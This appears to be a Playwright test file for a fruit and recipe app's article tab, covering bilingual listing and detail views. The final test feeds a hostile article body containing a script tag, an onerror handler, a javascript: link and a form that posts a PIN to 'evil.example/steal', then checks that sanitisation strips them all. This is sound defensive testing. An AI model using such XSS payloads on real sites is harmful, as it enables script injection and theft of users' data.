import type { Locator, Page } from '@playwright/test';

import type { RunningSandbox } from '../sandbox/src/server';
import { readApiToken } from '../sandbox/src/settings';
import type { AppLocalizations } from '../src/infrastructure/l10n/app_localizations';
import { AppLocalizationsEn } from '../src/infrastructure/l10n/app_localizations_en';
import { AppLocalizationsId } from '../src/infrastructure/l10n/app_localizations_id';
import { expect, keepScreenshot, test } from './support/fixtures';

const en = AppLocalizationsEn;
const id = AppLocalizationsId;

interface WireBanner {
  readonly title: string;
  readonly messages: string;
  readonly picture: string;
}

/**
 * Called from the test process, not the page, with 'Artikel' or 'Resep' as the type. An error
 * status throws here, so it is not mistaken for an empty list.
 */
async function bannersOf(sandbox: RunningSandbox, type: string): Promise<WireBanner[]> {
  const response = await fetch(`${sandbox.url}/crm/api/banner/type?${new URLSearchParams({ type })}`, {
    headers: { 'Content-Type': 'application/json', usr: 'CRMAPI', token: readApiToken() },
  });
  if (!response.ok) throw new Error(`banner/type: ${response.status}`);
  return (await response.json()) as WireBanner[];
}

/** Signs the demo member in and opens the article tab. */
async function signInToArticles(page: Page, t: AppLocalizations = id): Promise<void> {
  await page.goto('/');
  // The app starts in Indonesian, so the switch is found by its Indonesian label and used only for
  // English. From here on every label comes from t.
  if (t === en) {
    await page.getByText(id.languageSwitch).click();
    await page.getByText(en.english, { exact: true }).click();
  }
  await page.getByRole('button', { name: t.login, exact: true }).click();
  await page.getByPlaceholder(t.phoneNumber).fill('081234567890');
  await page.getByPlaceholder(t.enterPassword).fill('Kelvo#2026');
  await page.getByRole('button', { name: t.next, exact: true }).click();
  await page.locator('.main-screen__bar').getByRole('tab', { name: t.article, exact: true }).click();
}

/** Waits until an element that slides in has come to rest. */
async function settled(locator: Locator): Promise<void> {
  let last = '';
  await expect
    .poll(
      async () => {
        const now = JSON.stringify(await locator.boundingBox());
        const still = now === last;
        last = now;
        return still;
      },
      { intervals: [100] },
    )
    .toBe(true);
}

for (const [lang, t] of [
  ['id', id],
  ['en', en],
] as const) {
  test(`the article tab lists articles, then recipes, with titles and plain-text previews (${lang})`, async ({ page, sandbox }) => {
    const articles = await bannersOf(sandbox, 'Artikel');
    const recipes = await bannersOf(sandbox, 'Resep');
    expect(articles.length).toBeGreaterThan(0);
    expect(recipes.length).toBeGreaterThan(0);

    await signInToArticles(page, t);
    const tabs = page.locator('.article-tabs');
    const pages = page.locator('.article-pager__page');
    await expect(pages.first().locator('.article-item')).toHaveCount(articles.length);
    await expect(pages.first().locator('.article-item__clamp').nth(0)).toHaveText(articles[0]!.title);
    // Three lines show on screen; the text behind them is the whole body without markup, its
    // entities turned back into the characters they stand for.
    expect(articles[0]!.messages).toContain('4&ndash;8&deg;C');
    expect(articles[0]!.messages).toContain('mangga &amp; nanas');
    const firstPreview = pages.first().locator('.article-item__clamp').nth(1);
    await expect(firstPreview).toHaveText(/^5 Cara Memilih Buah Segar Buah yang segar bukan hanya lebih enak, /, { useInnerText: false });
    await expect(firstPreview).toContainText('Cium aromanya – mangga & nanas yang matang beraroma manis.', { useInnerText: false });
    await expect(firstPreview).toContainText('Simpan buah di suhu 4–8°C agar tetap segar hingga seminggu.', { useInnerText: false });
    expect(await firstPreview.evaluate((el) => el.children.length)).toBe(0);
    await expect(pages.first().locator('img').first()).toHaveJSProperty('complete', true);
    await keepScreenshot(page, `articles-${lang}`);

    await tabs.getByRole('tab', { name: t.recipe }).click();
    await expect(tabs.getByRole('tab', { name: t.recipe })).toHaveAttribute('aria-selected', 'true');
    await expect(pages.nth(1)).toBeInViewport({ ratio: 0.9 });
    await expect(pages.nth(1).locator('.article-item')).toHaveCount(recipes.length);
    await keepScreenshot(page, `recipes-${lang}`);

    await pages.nth(1).locator('.article-item').first().click();
    const detail = page.locator('.kelvo-page[data-route="ArticleDetailRoute"]');
    // A recipe's page is headed as a recipe.
    await expect(detail.getByRole('heading', { name: t.recipe.toUpperCase(), exact: true })).toBeVisible();
    // The recipe's own first-level headings (h3 as written) sit right under the page title.
    await expect(detail.locator('.article-detail__body h2').first()).toBeVisible();
    await expect(detail.locator('img.article-detail__picture')).toHaveJSProperty('complete', true);
    await settled(detail);
    await keepScreenshot(page, `article-detail-${lang}`);
  });
}

test.describe('a hostile article body', () => {
  // Reading the body (to sanitise it) makes the browser report the event handler it will never run.
  test.use({ expectedCspReports: ['Executing inline event handler'] });

  test('an article body with a script, an event handler, a javascript: link and a form shows its text and runs nothing', async ({
    page,
  }) => {
    const hostile =
      '<p>Tips segar dari Kelvo</p>' +
      '<script>window.__pwned = "script"</script>' +
      '<img src="/nowhere.png" onerror="window.__pwned = \'onerror\'">' +
      '<p><a href="javascript:window.__pwned=\'link\'">Baca selengkapnya</a></p>' +
      '<form action="https://evil.example/steal"><input name="pin"><button>Kirim</button></form>';
    await page.route('**/crm/api/banner/type?type=Artikel', async (route) => {
      const response = await route.fetch();
      const banners = (await response.json()) as Record<string, unknown>[];
      await route.fulfill({ response, json: [{ ...banners[0], title: 'Artikel berbahaya', messages: hostile }, ...banners] });
    });
    const dialogs: string[] = [];
    page.on('dialog', (dialog) => {
      dialogs.push(dialog.message());
      void dialog.dismiss();
    });

    await signInToArticles(page);
    const item = page.locator('.article-pager__page').first().locator('.article-item').first();
    await expect(item).toContainText('Artikel berbahaya');
    await item.click();

    const body = page.locator('.kelvo-page[data-route="ArticleDetailRoute"] .article-detail__body');
    await expect(body.getByText('Tips segar dari Kelvo')).toBeVisible();
    await expect(body.getByText('Baca selengkapnya')).toBeVisible();
    await body.getByText('Baca selengkapnya').click({ force: true });
    await expect(body.locator('script, form, input, button, [onerror]')).toHaveCount(0);
    await expect(body.locator('a[href]')).toHaveCount(0);
    // The broken picture is not on the picture host, so it went with its error handler.
    await expect(body.locator('img')).toHaveCount(0);
    await page.waitForTimeout(300);
    expect(await page.evaluate(() => (window as unknown as { __pwned?: string }).__pwned)).toBeUndefined();
    expect(dialogs).toEqual([]);
    await expect(page.locator('.kelvo-page:not([aria-hidden="true"])').last()).toHaveAttribute('data-route', 'ArticleDetailRoute');
  });
});
